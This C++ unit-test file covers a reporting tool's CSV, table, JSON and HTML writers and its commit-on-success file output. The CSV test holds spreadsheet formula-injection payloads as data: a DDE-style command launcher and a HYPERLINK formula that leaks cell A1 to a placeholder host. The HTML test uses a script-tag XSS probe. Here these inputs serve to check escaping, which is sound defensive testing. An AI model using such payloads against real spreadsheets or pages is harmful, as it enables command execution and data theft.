/*
 * Exercises the row writers and the Destination they write into: each test drives MakeRowWriter
 * through Begin, any groups, the rows and End, then commits the Destination and checks the file's
 * bytes. Each test gets its own temporary directory, named after the test and removed at
 * tear-down, so the files in it and the count of its entries belong to that test alone. CSV and
 * table output are compared byte for byte, JSON is parsed back, and HTML is searched for escaped
 * pieces and checked against its page limit. The Destination tests check that a file is replaced
 * only on Commit and that no temporary file is left beside it.
 */
#include "ctl/output/output.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <iterator>
#include <string>

#include "tests/harness.h"

namespace {

class OutputTest : public ::testing::Test {
 protected:
  void SetUp() override {
    // The running test's own name keeps the directories of different tests apart.
    dir_ = MakeTempDir(std::string("ctl_output_") +
                       ::testing::UnitTest::GetInstance()->current_test_info()->name());
  }
  void TearDown() override { RemoveTree(dir_); }

  // Writes `rows` through the writer for `format` into a file and returns
  // the file's bytes.
  std::string Render(OutputFormat format, const RowLayout& layout, const Json& header,
                     const std::vector<Json>& rows, const Json& end) {
    const std::string path = JoinPath(dir_, "out");
    std::string error;
    std::unique_ptr<Destination> out = Destination::Open(path, &error);
    // A failed Open is recorded by this expectation, and the empty string returned below makes the
    // caller's comparison fail too, instead of going on with no destination.
    EXPECT_TRUE(out) << error;
    if (!out) return "";
    {
      // The writer lives in its own scope, so it is destroyed after End and before Commit. The
      // file is read only after Commit, because until then the path keeps its old content (see
      // AFileIsReplacedOnlyWhenCommitted).
      std::unique_ptr<RowWriter> writer = MakeRowWriter(format, layout, *out);
      writer->Begin(header);
      for (const Json& row : rows) writer->Row(row);
      writer->End(end);
    }
    EXPECT_TRUE(out->Commit(&error)) << error;
    return ReadFileBytes(path);
  }

  std::string dir_;
};

// Files and directories directly in `dir`: a temporary file left behind
// would count.
long EntriesIn(const std::string& dir) {
  // std::distance walks the directory_iterator to the end iterator and counts every entry, files
  // and directories alike, without going into subdirectories.
  return std::distance(std::filesystem::directory_iterator(dir), std::filesystem::directory_iterator());
}

// Each column is a key, a heading and a declared width. "agents" names the array of rows in JSON,
// the empty rows key means rows go straight into that array with no groups, and "T" is the page
// title, as the HTML test shows with its own layout.
const RowLayout kTwoColumns = {{{"name", "Name", 6}, {"value", "Value", 5}}, "agents", "", "", "T"};

TEST_F(OutputTest, CsvQuotesOnlyWhatNeedsQuotingAndEndsRowsWithCrLf) {
  // A field is quoted only when it holds a comma, a double quote, LF or CR, with each inner quote
  // doubled. A leading =, +, -, @, tab or CR gets an apostrophe, and "\r=1" gets both, the
  // apostrophe inside the quotes. An = that is not first, or comes after a space or an existing
  // apostrophe, is left alone, and null gives an empty field.
  const struct {
    Json value;
    std::string field;
  } kCases[] = {
      {"plain", "plain"},
      {"", ""},
      {"a,b", "\"a,b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"two\nlines", "\"two\nlines\""},
      {"cr\rhere", "\"cr\rhere\""},
      {"semi;colon 'q'", "semi;colon 'q'"},
      {nullptr, ""},
      {42, "42"},
      {true, "true"},
      {"Caf\xC3\xA9", "Caf\xC3\xA9"},
      // Text a spreadsheet would run as a formula gets a leading quote.
      {"=1+2", "'=1+2"},
      {"+1", "'+1"},
      {"-1", "'-1"},
      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
      {"\t=1", "'\t=1"},
      {"\r=1", "\"'\r=1\""},
      {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")",
       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\""},
      {"a=b", "a=b"},
      {" =1", " =1"},
      {"'=1", "'=1"},
      // Numbers are the tool's own and stay numbers.
      {-5, "-5"},
  };
  for (const auto& c : kCases) {
    const std::string bytes =
        Render(OutputFormat::kCsv, kTwoColumns, Json::object(), {{{"name", "x"}, {"value", c.value}}},
               {{"summary", {{"x", 1}}}});
    // The expected bytes are the UTF-8 byte order mark, then a header of the column keys rather
    // than their headings, then the row, each line ended by CRLF. The end members never appear in
    // CSV.
    EXPECT_EQ("\xEF\xBB\xBFname,value\r\nx," + c.field + "\r\n", bytes) << c.field;
  }
}

TEST_F(OutputTest, TableWidensEachColumnToItsWidestValueInCharacters) {
  // Name is declared 6 wide, but "longer-name" has 11 characters, so the column becomes 11. "été"
  // has 3 characters in 5 bytes and is padded by characters: 8 spaces plus the two-space gap.
  // Value keeps its declared 5. The format and version members are dropped, an empty last cell
  // leaves no trailing spaces ("c"), and the summary object is written as indented lines.
  const std::string bytes = Render(
      OutputFormat::kTable, kTwoColumns, {{"format", "f"}, {"version", 1}, {"log", "m.log"}},
      {{{"name", "ab"}, {"value", "1"}},
       {{"name", "longer-name"}, {"value", "2"}},
       {{"name", "\xC3\xA9t\xC3\xA9"}, {"value", "3"}},
       {{"name", "c"}, {"value", ""}}},
      {{"summary", {{"converted", 2}, {"failed", 0}}}, {"ended", true}});
  EXPECT_EQ(
      "log: m.log\n"
      "Name         Value\n"
      "-----------  -----\n"
      "ab           1\n"
      "longer-name  2\n"
      "\xC3\xA9t\xC3\xA9          3\n"
      "c\n"
      "summary:\n  converted: 2\n  failed: 0\n"
      "ended: true\n",
      bytes);
}

TEST_F(OutputTest, TableKeepsTheDeclaredWidthsWhenEveryValueFits) {
  // A declared width is kept when no value exceeds it: "ab" gets 4 spaces plus the gap to fill
  // Name's 6. The last column is not padded, so its long value runs past its 5 dashes without
  // widening them.
  const std::string bytes = Render(OutputFormat::kTable, kTwoColumns, Json::object(),
                                   {{{"name", "ab"}, {"value", "a much longer last value"}}}, Json::object());
  EXPECT_EQ("Name    Value\n------  -----\nab      a much longer last value\n", bytes);
}

// Widths are the widest of the whole output, so every group's rows line up
// with every other's; the widest value may come in the last row.
TEST_F(OutputTest, TableAlignsEveryGroupToTheWidestValueOfAll) {
  // Note is declared 0 wide, so its heading sets it at 4. Id grows from 2 to 5 for 22222, and Name
  // grows to 39 for `wide`. Group 1 is written before group 2 brings those values, yet its lines
  // already use them.
  const RowLayout layout = {{{"id", "Id", 2}, {"name", "Name", 4}, {"note", "Note", 0}}, "runs", "agents", "", "T"};
  const std::string path = JoinPath(dir_, "groups.txt");
  std::string error;
  std::unique_ptr<Destination> out = Destination::Open(path, &error);
  ASSERT_TRUE(out);
  const std::string wide = "\xE2\x82\xAC" + std::string(38, 'w');  // 39 characters, 41 bytes
  {
    std::unique_ptr<RowWriter> w = MakeRowWriter(OutputFormat::kTable, layout, *out);
    w->Begin({{"log", "m.log"}});
    w->BeginGroup({{"run", 1}});
    w->Row({{"id", 1}, {"name", "a"}, {"note", "x"}});
    w->EndGroup({{"agents", 1}});
    w->BeginGroup({{"run", 2}});
    w->Row({{"id", 22222}, {"name", wide}, {"note", nullptr}});
    w->EndGroup({{"agents", 1}});
    w->End(Json::object());
  }
  ASSERT_TRUE(out->Commit(&error)) << error;
  // Name's heading "Name" is padded to 39 characters with 35 spaces, and the two-space gap follows
  // in the expected text.
  const std::string pad = std::string(39 - 4, ' ');
  // In row 1, "1" takes 4 spaces of padding plus the gap, 6 spaces before "a", and "a" plus 38
  // spaces fills 39. Row 2 ends right after `wide`, because a null note is an empty trailing cell.
  EXPECT_EQ("log: m.log\n"
            "\nrun: 1\n"
            "Id     Name" + pad + "  Note\n"
            "-----  " + std::string(39, '-') + "  ----\n"
            "1      a" + std::string(38, ' ') + "  x\n"
            "agents: 1\n"
            "\nrun: 2\n"
            "Id     Name" + pad + "  Note\n"
            "-----  " + std::string(39, '-') + "  ----\n"
            "22222  " + wide + "\n"
            "agents: 1\n",
            ReadFileBytes(path));
}

TEST_F(OutputTest, JsonIsOneDocumentWithHeaderRowsAndEndMembers) {
  // Header members become top-level members, the rows go into the array named "agents", and the
  // end members follow that array. A quote and a two-byte character both come back unchanged when
  // parsed.
  const std::string bytes =
      Render(OutputFormat::kJson, kTwoColumns, {{"format", "regate-x"}, {"version", 1}},
             {{{"name", "a\"b"}, {"value", 1}}, {{"name", "\xC3\xA9"}, {"value", nullptr}}},
             {{"summary", {{"n", 2}}}});
  const Json doc = Json::parse(bytes);
  EXPECT_EQ("regate-x", doc["format"]);
  ASSERT_EQ(2u, doc["agents"].size());
  EXPECT_EQ("a\"b", doc["agents"][0]["name"]);
  EXPECT_EQ("\xC3\xA9", doc["agents"][1]["name"]);
  EXPECT_EQ(2, doc["summary"]["n"]);
  // Each element on its own line: written as it came.
  EXPECT_NE(std::string::npos, bytes.find("\n{\"name\":\"a\\\"b\",\"value\":1},\n"));
}

TEST_F(OutputTest, JsonGroupsNestTheirRows) {
  // With a rows key, each BeginGroup opens an object in "runs" that holds its header members and
  // its rows under "agents", and EndGroup adds its members after that array. The second group has
  // no rows, so its array is empty.
  const RowLayout layout = {{{"name", "Name", 4}}, "runs", "agents", "", "T"};
  const std::string path = JoinPath(dir_, "groups.json");
  std::string error;
  std::unique_ptr<Destination> out = Destination::Open(path, &error);
  ASSERT_TRUE(out);
  {
    std::unique_ptr<RowWriter> w = MakeRowWriter(OutputFormat::kJson, layout, *out);
    w->Begin({{"format", "f"}});
    w->BeginGroup({{"run", 1}});
    w->Row({{"name", "a"}});
    w->Row({{"name", "b"}});
    w->EndGroup({{"ended", true}});
    w->BeginGroup({{"run", 2}});
    w->EndGroup({{"ended", false}});
    w->End(Json::object());
  }
  ASSERT_TRUE(out->Commit(&error)) << error;
  const Json doc = Json::parse(ReadFileBytes(path));
  ASSERT_EQ(2u, doc["runs"].size());
  EXPECT_EQ(1, doc["runs"][0]["run"]);
  EXPECT_EQ("b", doc["runs"][0]["agents"][1]["name"]);
  EXPECT_EQ(true, doc["runs"][0]["ended"]);
  EXPECT_TRUE(doc["runs"][1]["agents"].empty());
  EXPECT_EQ(false, doc["runs"][1]["ended"]);
}

TEST_F(OutputTest, JsonReplacesInvalidUtf8InsteadOfFailing) {
  // A lone \xE9 byte is not valid UTF-8, yet the output still parses, with that byte replaced by
  // the three bytes of U+FFFD.
  const std::string bytes =
      Render(OutputFormat::kJson, kTwoColumns, Json::object(), {{{"name", "bad\xE9"}}}, Json::object());
  EXPECT_EQ("bad\xEF\xBF\xBD", Json::parse(bytes)["agents"][0]["name"]);
}

TEST_F(OutputTest, HtmlEscapesEveryTextAndChartsTheNonZeroCounts) {
  // Every text reaches the page escaped: the title, a header value, the group heading, a column
  // heading and a cell. A row's class comes from its result value, as in "r-failed". The summary
  // counts are charted, each with a <title>, and a zero count gets no entry.
  const RowLayout layout = {{{"name", "<Name>", 4}, {"result", "Result", 6}}, "runs", "agents", "result",
                            "Report & more"};
  const std::string path = JoinPath(dir_, "r.html");
  std::string error;
  std::unique_ptr<Destination> out = Destination::Open(path, &error);
  ASSERT_TRUE(out);
  {
    std::unique_ptr<RowWriter> w = MakeRowWriter(OutputFormat::kHtml, layout, *out);
    w->Begin({{"log", "a<b>.log"}});
    w->BeginGroup({{"heading", "Run 1 \"x\""}, {"summary", {{"converted", 3}, {"failed", 1}, {"other", 0}}}});
    w->Row({{"name", "<script>alert('x')</script>"}, {"result", "failed"}});
    w->EndGroup(Json::object());
    w->End(Json::object());
  }
  ASSERT_TRUE(out->Commit(&error)) << error;
  const std::string html = ReadFileBytes(path);
  EXPECT_NE(std::string::npos, html.find("<title>Report &amp; more</title>"));
  EXPECT_NE(std::string::npos, html.find("<dd>a&lt;b&gt;.log</dd>"));
  EXPECT_NE(std::string::npos, html.find("<h2>Run 1 &quot;x&quot;</h2>"));
  EXPECT_NE(std::string::npos, html.find("<th>&lt;Name&gt;</th>"));
  EXPECT_NE(std::string::npos,
            html.find("<tr class=\"r-failed\"><td>&lt;script&gt;alert(&#39;x&#39;)&lt;/script&gt;</td>"));
  // "<script" appears nowhere: the cell's script tag exists only in its escaped form.
  EXPECT_EQ(std::string::npos, html.find("<script"));
  EXPECT_NE(std::string::npos, html.find("<title>converted: 3</title>"));
  EXPECT_NE(std::string::npos, html.find("<title>failed: 1</title>"));
  EXPECT_EQ(std::string::npos, html.find("other: 0"));
  // Self-contained: nothing is fetched from anywhere.
  EXPECT_EQ(std::string::npos, html.find("src="));
  EXPECT_EQ(std::string::npos, html.find("href="));
  EXPECT_EQ(std::string::npos, html.find("@import"));
}

// Counts the occurrences of `what` in `text`.
size_t Count(const std::string& text, const std::string& what) {
  size_t n = 0;
  // The search resumes one past each match, so overlapping occurrences count too: "aa" in "aaa"
  // gives 2.
  for (size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + 1)) ++n;
  return n;
}

// The page keeps within its limit: announced rows first in full, the others
// while there is room, the rest counted by class with a pointer to the CSV.
TEST_F(OutputTest, HtmlPageKeepsWithinItsLimitAndShowsEveryAnnouncedRowThatFits) {
  const RowLayout layout = {{{"name", "Name", 4}, {"result", "Result", 6}}, "runs", "agents", "result", "R"};
  // The 60-character filler makes each row large, so a few hundred rows reach the smaller limits.
  const std::string filler(60, 'x');
  const struct {
    const char* what;
    uint64_t limit;
    size_t groups, otherRows, failedRows;  // per group; the failed ones announced, after the others
    size_t failedShown;                    // of all groups
  } kCases[] = {
      {"everything fits", 1000000, 2, 50, 5, 10},
      {"the others crowd out nothing announced", 40000, 3, 400, 20, 60},
      {"too many announced rows for the page", 30000, 2, 10, 1000, 0},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.what);
    const std::string path = JoinPath(dir_, "page.html");
    std::string error;
    std::unique_ptr<Destination> out = Destination::Open(path, &error);
    ASSERT_TRUE(out) << error;
    {
      // ExpectGroup and ExpectRow declare the announced rows before Begin, so the writer knows
      // about them before any row is written.
      std::unique_ptr<RowWriter> w = MakeRowWriter(OutputFormat::kHtml, layout, *out, c.limit);
      for (size_t g = 0; g < c.groups; ++g) {
        w->ExpectGroup();
        for (size_t i = 0; i < c.failedRows; ++i) {
          w->ExpectRow({{"name", "F" + std::to_string(g) + "-" + std::to_string(i) + filler}, {"result", "failed"}});
        }
      }
      w->Begin({{"log", "m.log"}});
      for (size_t g = 0; g < c.groups; ++g) {
        w->BeginGroup({{"heading", "Run " + std::to_string(g)}, {"summary", {{"converted", c.otherRows}}}});
        // The others come first here, so a writer that did not keep room
        // would leave the later groups' failed rows out.
        for (size_t i = 0; i < c.otherRows; ++i) {
          // RowIfRoom offers a row that the page may leave out for lack of room; the announced
          // failed rows still come through Row afterwards.
          w->RowIfRoom({{"name", "C" + std::to_string(g) + "-" + std::to_string(i) + filler}, {"result", "converted"}});
        }
        for (size_t i = 0; i < c.failedRows; ++i) {
          w->Row({{"name", "F" + std::to_string(g) + "-" + std::to_string(i) + filler}, {"result", "failed"}});
        }
        w->EndGroup(Json::object());
      }
      w->End(Json::object());
    }
    ASSERT_TRUE(out->Commit(&error)) << error;
    const std::string html = ReadFileBytes(path);
    // The page stays within the limit and is still a whole document: rfind at position 0 checks
    // that it starts with the doctype, and the closing tags must be present.
    EXPECT_LE(html.size(), c.limit);
    EXPECT_EQ(0u, html.rfind("<!DOCTYPE html>", 0));
    EXPECT_NE(std::string::npos, html.find("</body>\n</html>\n"));
    const size_t failedShown = Count(html, "<tr class=\"r-failed\">");
    const size_t othersShown = Count(html, "<tr class=\"r-converted\">");
    if (c.failedShown > 0) {
      EXPECT_EQ(c.failedShown, failedShown);
    } else {
      EXPECT_GT(failedShown, 0u);
      EXPECT_LT(failedShown, c.groups * c.failedRows);
    }
    // What is not shown is counted, group by group, and the counts add up.
    size_t leftFailed = 0, leftOthers = 0;
    // Each "left-out" paragraph carries one group's counts of rows not shown. The number after
    // "failed " (7 characters) or "converted " (10) is read with stoul, which stops at the first
    // non-digit.
    for (size_t at = html.find("<p class=\"left-out\">"); at != std::string::npos;
         at = html.find("<p class=\"left-out\">", at + 1)) {
      const std::string line = html.substr(at, html.find("</p>", at) - at);
      EXPECT_NE(std::string::npos, line.find("The CSV output (--format csv) lists every one.")) << line;
      EXPECT_NE(std::string::npos, line.find("more agents are not shown, to keep this page within")) << line;
      const size_t f = line.find("failed "), o = line.find("converted ");
      if (f != std::string::npos) leftFailed += std::stoul(line.substr(f + 7));
      if (o != std::string::npos) leftOthers += std::stoul(line.substr(o + 10));
    }
    // The rows shown plus the rows counted as left out must equal every row of every group, for
    // announced rows and others alike.
    EXPECT_EQ(c.groups * c.failedRows, failedShown + leftFailed);
    EXPECT_EQ(c.groups * c.otherRows, othersShown + leftOthers);
    // Under the two smaller limits some other rows must be left out; under the generous one, no
    // left-out paragraph appears at all.
    if (c.limit < 1000000) {
      EXPECT_GT(leftOthers, 0u);
    } else {
      EXPECT_EQ(std::string::npos, html.find("left-out\">"));
    }
  }
}

TEST_F(OutputTest, AFileIsReplacedOnlyWhenCommitted) {
  const std::string path = JoinPath(dir_, "report.csv");
  // Until Commit, the Destination does not write at the path itself: the old content is still read
  // back during the write and after the Destination is dropped without a Commit.
  WriteFileBytes(path, "old");
  std::string error;
  {
    std::unique_ptr<Destination> out = Destination::Open(path, &error);
    ASSERT_TRUE(out) << error;
    out->Write("new content");
    EXPECT_EQ("old", ReadFileBytes(path));  // not yet
  }  // dropped without Commit: a failed command
  EXPECT_EQ("old", ReadFileBytes(path));
  std::unique_ptr<Destination> out = Destination::Open(path, &error);
  ASSERT_TRUE(out) << error;
  out->Write("new content");
  ASSERT_TRUE(out->Commit(&error)) << error;
  // An EntriesIn of 1 afterwards shows that neither the dropped Destination nor the committed one
  // left a temporary file beside report.csv.
  EXPECT_EQ("new content", ReadFileBytes(path));
  // No temporary file is left beside it in either case.
  EXPECT_EQ(1, EntriesIn(dir_));
}

TEST_F(OutputTest, AFailedRenameLeavesThePathAndNoTemporary) {
  // A directory cannot be replaced by a file.
  const std::string path = JoinPath(dir_, "taken");
  // A directory holding a file stands at the path, so Commit cannot replace it, and the error
  // names the path.
  std::filesystem::create_directory(path);
  WriteFileBytes(JoinPath(path, "inside"), "keep");
  std::string error;
  std::unique_ptr<Destination> out = Destination::Open(path, &error);
  ASSERT_TRUE(out) << error;
  out->Write("x");
  EXPECT_FALSE(out->Commit(&error));
  EXPECT_NE(std::string::npos, error.find("cannot write " + path)) << error;
  // Resetting the Destination before counting lets its destructor run, so the count of 1, only
  // "taken", shows that the temporary file is gone too.
  out.reset();
  EXPECT_EQ("keep", ReadFileBytes(JoinPath(path, "inside")));
  EXPECT_EQ(1, EntriesIn(dir_));
}

TEST_F(OutputTest, AnUnwritableDirectoryIsRefusedAtOnce) {
  // The parent directory does not exist, so Open refuses before anything is written, with the same
  // "cannot write" message.
  const std::string path = JoinPath(JoinPath(dir_, "missing"), "out.json");
  std::string error;
  EXPECT_FALSE(Destination::Open(path, &error));
  EXPECT_NE(std::string::npos, error.find("cannot write " + path)) << error;
}

TEST(OutputFormatTest, ParsesTheKnownFormats) {
  const struct {
    const char* text;
    bool htmlAllowed;
    bool ok;
    OutputFormat format;
  } kCases[] = {
      {"table", false, true, OutputFormat::kTable}, {"csv", false, true, OutputFormat::kCsv},
      {"json", false, true, OutputFormat::kJson},   {"html", true, true, OutputFormat::kHtml},
      {"html", false, false, OutputFormat::kTable}, {"CSV", true, false, OutputFormat::kTable},
      {"", true, false, OutputFormat::kTable},
  };
  // Names are matched exactly, so "CSV" fails. "html" is accepted only when htmlAllowed is set,
  // and the empty string never is. The format is compared only for accepted names, since a refusal
  // says nothing about what f holds.
  for (const auto& c : kCases) {
    OutputFormat f = OutputFormat::kTable;
    EXPECT_EQ(c.ok, ParseOutputFormat(c.text, c.htmlAllowed, &f)) << c.text;
    if (c.ok) {
      EXPECT_EQ(c.format, f) << c.text;
    }
  }
}

}  // namespace
